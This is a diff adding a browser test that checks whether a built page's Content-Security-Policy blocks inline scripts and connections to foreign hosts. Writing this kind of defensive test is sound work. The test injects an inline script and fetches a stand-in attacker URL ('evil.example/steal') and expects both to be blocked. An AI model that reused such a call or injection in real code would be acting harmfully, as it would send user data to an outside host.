@@ -1,0 +1,35 @@
+// The test build runs under the same kind of Content-Security-Policy as a production build; every
+// journey fails on a violation (support.ts). This file checks that the policy is in force at all.
+import { beforeEach, describe, expect, it } from 'vitest'
+import { isCspViolation, sandbox, useBrowser } from './support.ts'
+
+const { open, takeErrors } = useBrowser()
+
+beforeEach(() => sandbox.reset())
+
+describe('Content-Security-Policy', () => {
+  it('is in the built page and blocks inline scripts and foreign hosts', async () => {
+    const page = await open()
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+    expect(policy).toContain("script-src 'self'")
+    expect(policy).toContain("object-src 'none'")
+    // What a server text would try if it got past the sanitiser: an inline script and a foreign connection.
+    const outcome = await page.evaluate(async () => {
+      const script = document.createElement('script')
+      script.textContent = 'window.__ran = 1'
+      document.body.append(script)
+      let fetched = 'sent'
+      try {
+        await fetch('https://evil.example/steal')
+      } catch {
+        fetched = 'blocked'
+      }
+      return { ran: (window as unknown as { __ran?: number }).__ran ?? null, fetched }
+    })
+    expect(outcome).toEqual({ ran: null, fetched: 'blocked' })
+    // Expected here, and told; every other journey must run without one.
+    await expect.poll(() => takeErrors().filter((text) => text.startsWith('[csp]')).length, { timeout: 3000 }).toBeGreaterThan(0)
+    await page.waitForTimeout(300)
+    expect(takeErrors().every(isCspViolation)).toBe(true)
+  })
+})
